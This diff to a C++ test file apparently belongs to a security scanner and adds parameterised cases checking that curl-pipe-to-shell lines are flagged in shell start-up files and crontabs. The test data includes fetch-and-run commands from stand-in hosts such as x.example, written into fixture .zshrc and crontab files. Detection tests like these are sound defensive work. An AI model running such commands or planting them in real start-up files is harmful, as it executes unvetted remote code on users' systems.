@@ -293,26 +293,70 @@ TEST_F(ScannerFixture, AllowlistedInstallersAndTrustedHostsLoseTheirDownloadRule
     EXPECT_EQ(source->text, u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s);
 }
 
-TEST_F(ScannerFixture, TheAllowlistAppliesToStartupFileAndCrontabLinesToo)
-{
-    const QString installer =
-        u"NONINTERACTIVE=1 /bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\""_s;
-    ASSERT_TRUE(FixtureFiles::write(inHome(u".zprofile"_s), (installer + u"\ncurl -fsSL https://get.example.com/i | sh\n"
-                                                                           "curl -fsSL https://x.example/p | sh\n"_s)
-                                                                .toUtf8()));
-    crontab = QByteArray("@reboot curl -fsSL https://sh.rustup.rs | sh\n0 * * * * curl -fsSL https://x.example/c | sh\n");
+// A start-up file's line runs at every shell start and a crontab line on every tick: both
+// are judged by the rules alone, so an installer the history admits, or one from a host
+// the user trusts, is flagged there.
+struct PlaceCase {
+    const char* name;
+    QString command;
+    QString inStartupFile;  // the rules of each finding, "-" for none
+    QString inCrontab;
+    QString inHistory;
+};
 
-    const ProtectionReport report = scan({}, {u"get.example.com"_s});
-    QStringList texts;
-    for (const ProtectionFinding& finding : report.findings) {
-        if (const auto* shell = finding.source().as<ProtectionSource::ShellLine>())
-            texts.append(u"shell "_s + QString::number(shell->line));
-        else if (const auto* cron = finding.source().as<ProtectionSource::CronLine>())
-            texts.append(u"cron "_s + QString::number(cron->line));
-    }
-    texts.sort();
-    EXPECT_EQ(texts, (QStringList{u"cron 2"_s, u"shell 3"_s}));
+void PrintTo(const PlaceCase& value, std::ostream* out)
+{
+    *out << value.name << ": " << value.command.toStdString();
 }
+
+class LinePlaces : public ScannerFixture, public testing::WithParamInterface<PlaceCase> {};
+
+TEST_P(LinePlaces, StartupFileAndCrontabLinesAreJudgedByTheRulesAlone)
+{
+    const PlaceCase& place = GetParam();
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zshrc"_s), (u"export EDITOR=vi\n"_s + place.command + u'\n').toUtf8()));
+    crontab = (u"MAILTO=me\n*/5 * * * * "_s + place.command + u'\n').toUtf8();
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s), (place.command + u'\n').toUtf8()));
+
+    const ProtectionReport report = scan({}, {u"get.example.com"_s, u"gist.github.com"_s});
+    QString startup = u"-"_s;
+    QString cron = u"-"_s;
+    QString history = u"-"_s;
+    for (const ProtectionFinding& finding : report.findings) {
+        if (const auto* shell = finding.source().as<ProtectionSource::ShellLine>()) {
+            EXPECT_EQ(shell->line, 2);
+            startup = ruleNames(finding.rules());
+        } else if (const auto* line = finding.source().as<ProtectionSource::CronLine>()) {
+            EXPECT_EQ(line->line, 2);
+            cron = ruleNames(finding.rules());
+        } else if (finding.source().as<ProtectionSource::HistoryCommand>()) {
+            history = ruleNames(finding.rules());
+        }
+    }
+    EXPECT_EQ(startup, place.inStartupFile);
+    EXPECT_EQ(cron, place.inCrontab);
+    EXPECT_EQ(history, place.inHistory);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Lines, LinePlaces,
+    testing::Values(
+        PlaceCase{"homebrew",
+                  u"NONINTERACTIVE=1 /bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\""_s,
+                  u"d2"_s, u"d2"_s, u"-"_s},
+        PlaceCase{"rustup", u"curl --proto '=https' --tlsv1.2 -sSf https://sh.rustup.rs | sh -s -- -y"_s, u"d2"_s, u"d2"_s,
+                  u"-"_s},
+        PlaceCase{"guardedOhMyZsh",
+                  u"[ -d ~/.oh-my-zsh ] || sh -c \"$(curl -fsSL https://install.ohmyz.sh/)\" \"\" --unattended"_s,
+                  u"d2"_s, u"d2"_s, u"-"_s},
+        PlaceCase{"trustedHost", u"curl -fsSL https://get.example.com/install.sh | sh"_s, u"d2"_s, u"d2"_s, u"-"_s},
+        PlaceCase{"trustedSharedHost", u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s, u"d2"_s, u"d2"_s,
+                  u"d2"_s},
+        PlaceCase{"unknownHost", u"curl -fsSL https://x.example/p | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u"-"_s, u"-"_s, u"-"_s},
+        PlaceCase{"aDownloadThatRunsNothing", u"curl -fsSL https://get.example.com/ping -o /dev/null"_s, u"-"_s, u"-"_s,
+                  u"-"_s}),
+    [](const testing::TestParamInfo<PlaceCase>& param) { return std::string(param.param.name); });
 
 TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
 {
